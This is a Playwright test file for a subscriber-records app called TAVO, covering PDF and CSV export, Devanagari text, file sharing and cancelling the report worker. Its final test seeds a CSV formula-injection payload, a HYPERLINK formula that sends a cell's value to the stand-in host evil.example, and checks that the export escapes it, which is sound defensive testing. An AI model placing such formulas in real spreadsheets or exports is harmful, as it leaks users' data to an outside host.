import type { Worker } from '@playwright/test'
import Papa from 'papaparse'
import { completeRecord, recordTextOrder } from '../src/models/subscriber-record'
import { pdfPageTexts } from '../src/test/pdf-text'
import { sampleNumbers, sampleUsers } from '../stand-ins/data/samples'
import { expect, test } from './fixtures/app-test'
import { ExportDialogPage } from './pages/export-dialog'

const { single, multi } = sampleNumbers

/** The CSV's rows as objects, after checking its byte-order mark and header. */
function csvRows(csv: string): Record<string, string>[] {
  expect(csv.startsWith('\uFEFF')).toBe(true)
  const parsed = Papa.parse<Record<string, string>>(csv.slice(1), { header: true, skipEmptyLines: true })
  expect(parsed.errors).toEqual([])
  expect(parsed.meta.fields).toEqual([...recordTextOrder])
  return parsed.data
}

/** Text without white space, for comparing what pdf.js reads of shaped Devanagari (it adds spaces). */
const squeezed = (text: string) => text.replace(/\s+/g, '')

test.describe('export of the results as a report and a CSV file', () => {
  test('the marked record, then all listed records, with the case reference and the officer', async ({
    page,
    searchPage,
    resultsPage,
    signIn,
  }) => {
    await signIn()
    // Searching both numbers lists three records in all, which gives the test a list where one
    // marked record differs from the whole.
    await searchPage.searchNumbers([single, multi])
    await resultsPage.expectCount('1/1')
    // The history holds the last number first; the list shows the field's order.
    const listed = (await searchPage.storedHistory())
      .reverse()
      .flatMap((entry) => entry.Details)
      .map((record) => completeRecord(record))
    const exportDialog = new ExportDialogPage(page)

    // Index 1 is the second card, so listed[1] is the record that both files must hold.
    await resultsPage.toggle(1)
    await exportDialog.open()
    await expect(exportDialog.dialog).toContainText('A PDF report and a CSV file of the 1 marked record.')
    await exportDialog.make('FIR 42/2024')
    const marked = await exportDialog.download()
    // The case reference goes into the file name with its space and slash turned into hyphens:
    // "FIR 42/2024" becomes "FIR-42-2024". Eight digits and six digits follow.
    expect(marked.pdfName).toMatch(/^TAVO-report_FIR-42-2024_\d{8}-\d{6}\.pdf$/)
    expect(marked.csvName).toBe(marked.pdfName.replace(/\.pdf$/, '.csv'))
    expect(csvRows(marked.csv)).toEqual([listed[1]])
    // One marked record must fit one page, so anything left in the second variable is a page too
    // many.
    const [markedPage, ...others] = await pdfPageTexts(marked.pdf)
    expect(others).toEqual([])
    // A missing page turns into empty text here, so the checks below fail with a readable message
    // instead of an exception.
    const lines = (markedPage ?? '').split('\n').map((line) => line.trim())
    expect(lines).toContain('Subscriber Details Report')
    expect(lines).toContain(`Officer ${sampleUsers.officer.username}`)
    expect(lines).toContain('Case reference FIR 42/2024')
    expect(lines).toContain('Record 1 of 1')
    expect(lines).toContain(`Number ${listed[1]?.Number}`)
    // The name is compared without white space, because the text read from a PDF may be spaced or
    // broken differently.
    expect(squeezed(markedPage ?? '')).toContain(squeezed(`Full Name ${listed[1]?.['Full Name']}`))
    expect(markedPage).toContain('Produced by Subscriber Details Records (TAVO)')
    expect(markedPage).toContain('Page 1 of 1')
    await expect(page.getByText('Report saved to downloads')).toBeVisible()

    // The second toggle takes the mark off again. With nothing marked, the export covers the whole
    // list.
    await resultsPage.toggle(1)
    await exportDialog.open()
    await expect(exportDialog.dialog).toContainText('of all 3 listed records.')
    // With an empty reference the file name loses that part, and the report prints "None given" in
    // its place.
    await exportDialog.make('')
    const all = await exportDialog.download()
    expect(all.pdfName).toMatch(/^TAVO-report_\d{8}-\d{6}\.pdf$/)
    // Equality of the whole array also proves the order and that no row was added or lost.
    expect(csvRows(all.csv)).toEqual(listed)
    const text = (await pdfPageTexts(all.pdf)).join('\n')
    expect(text).toContain('Case reference None given')
    for (const [index, record] of listed.entries()) {
      // Records are numbered from 1 in the report, so index 0 must read "Record 1 of 3".
      expect(text).toContain(`Record ${index + 1} of 3`)
      expect(text).toContain(`Number ${record.Number}`)
    }
  })

  test('Devanagari names and addresses print shaped and read back as written', async ({
    page,
    historyPage,
    resultsPage,
    signIn,
  }) => {
    const hindi = completeRecord({
      Number: '9876543210',
      'Full Name': 'प्रदीप कुमार क्षत्रिय',
      Address: 'मकान नं. १२, शिवाजी नगर, पुणे',
      Circle: 'Maharashtra',
      Operator: 'Airtel',
      'Alternate Number': '+919812345678',
    })
    // A seeded entry puts exactly this text on the results screen, without depending on the sample
    // data.
    await historyPage.seed([{ Number: hindi.Number, Details: [hindi], Time: '2024-03-05 14:07:09.120' }])
    await signIn()
    await historyPage.openFromModuleScreen()
    await historyPage.card(hindi.Number ?? '').click()
    await resultsPage.expectCount('1/1')
    const exportDialog = new ExportDialogPage(page)
    await exportDialog.open()
    // The reference is in Devanagari as well, so the loop below checks the officer's own input
    // along with the record.
    await exportDialog.make('केस १२')
    const files = await exportDialog.download()
    // A value a spreadsheet would run as a formula keeps its text behind a "'".
    expect(csvRows(files.csv)).toEqual([{ ...hindi, 'Alternate Number': "'+919812345678" }])
    // Pages are joined and white space is dropped on both sides, so a value still matches where
    // the report wraps it.
    const text = squeezed((await pdfPageTexts(files.pdf)).join(''))
    for (const value of [hindi['Full Name'], hindi.Address, 'केस १२'])
      expect(text).toContain(squeezed(value ?? ''))
  })

  test('where the browser shares files, the two files go to the share sheet', async ({
    page,
    searchPage,
    resultsPage,
    signIn,
  }) => {
    // Runs before the page's own scripts, so the app finds the share functions in place whenever
    // it looks for them. It has to be registered before signing in loads the page.
    await page.addInitScript(() => {
      const shared: { title: string; files: { name: string; type: string; size: number }[] }[] = []
      Object.assign(window, { sharedFiles: shared })
      Object.assign(navigator, {
        // Says yes only to data that carries a list of files.
        canShare: (data: { files?: File[] }) => Array.isArray(data.files),
        share: async (data: { title: string; files: File[] }) => {
          shared.push({
            title: data.title,
            files: data.files.map(({ name, type, size }) => ({ name, type, size })),
          })
        },
      })
    })
    await signIn()
    await searchPage.searchNumbers([single])
    await resultsPage.expectCount('0/0')
    const exportDialog = new ExportDialogPage(page)
    await exportDialog.open()
    await exportDialog.make('')
    await exportDialog.dialog.getByRole('button', { name: 'Share' }).click()
    await expect(page.getByText('Report shared')).toBeVisible()
    const shared = await page.evaluate(() => (window as unknown as { sharedFiles: unknown }).sharedFiles)
    // The array must hold one entry, so the files were shared once and together, with the PDF
    // first. Sizes are checked by type alone, as the content varies with the time of the export.
    expect(shared).toEqual([
      {
        title: 'Subscriber Details Report',
        files: [
          { name: expect.stringMatching(/\.pdf$/), type: 'application/pdf', size: expect.any(Number) },
          { name: expect.stringMatching(/\.csv$/), type: 'text/csv', size: expect.any(Number) },
        ],
      },
    ])
  })
})

test.describe('export on a 360 px screen', () => {
  test.use({ viewport: { width: 360, height: 780 } })

  test('back while the report is being made closes the dialog and ends the report worker', async ({
    page,
    historyPage,
    resultsPage,
    signIn,
  }) => {
    // A name of some five million characters: its report takes seconds, so back comes while it is made.
    const record = completeRecord({ Number: '9876543210', 'Full Name': 'AshaRao'.repeat(700_000) })
    await historyPage.seed([{ Number: '9876543210', Details: [record], Time: '2024-03-05 14:07:09.120' }])
    const lines: string[] = []
    page.on('console', (message) => lines.push(message.text()))
    const started = new Promise<Worker>((resolve) => {
      page.on('worker', (worker) => {
        if (worker.url().includes('report-worker')) resolve(worker)
      })
    })
    await signIn()
    await historyPage.openFromModuleScreen()
    await historyPage.card('9876543210').click()
    await resultsPage.expectCount('1/1')
    const exportDialog = new ExportDialogPage(page)
    await exportDialog.open()
    await exportDialog.dialog.getByRole('button', { name: 'Export' }).click()
    await expect(exportDialog.dialog.getByText('Making the report…')).toBeVisible()
    const worker = await started
    let ended = false
    worker.on('close', () => {
      ended = true
    })

    await page.goBack()
    await expect(exportDialog.dialog).toBeHidden()
    await resultsPage.expectCount('1/1')
    // The worker's job is stopped: the worker is ended, where a finished report keeps it for the next.
    await expect.poll(() => ended, { timeout: 10_000 }).toBe(true)
    expect(lines.filter((line) => line.startsWith('Report '))).toEqual([])
  })
  test('a formula with a line break after its first character goes into the CSV as text', async ({
    page,
    historyPage,
    resultsPage,
    signIn,
  }) => {
    const record = completeRecord({
      Number: '9876543210',
      'Full Name': '=HYPERLINK("http://evil.example/?x="&B2,"Click")\n',
      Address: '@SUM(1)\nPune\u0007',
    })
    await historyPage.seed([{ Number: '9876543210', Details: [record], Time: '2024-03-05 14:07:09.120' }])
    await signIn()
    await historyPage.openFromModuleScreen()
    await historyPage.card('9876543210').click()
    await resultsPage.expectCount('1/1')
    const exportDialog = new ExportDialogPage(page)
    await exportDialog.open()
    await exportDialog.make('')
    const files = await exportDialog.download()
    expect(csvRows(files.csv)).toEqual([
      {
        ...record,
        'Full Name': `'=HYPERLINK("http://evil.example/?x="&B2,"Click")\n`,
        Address: "'@SUM(1)\nPune[U+0007]",
      },
    ])
  })
})
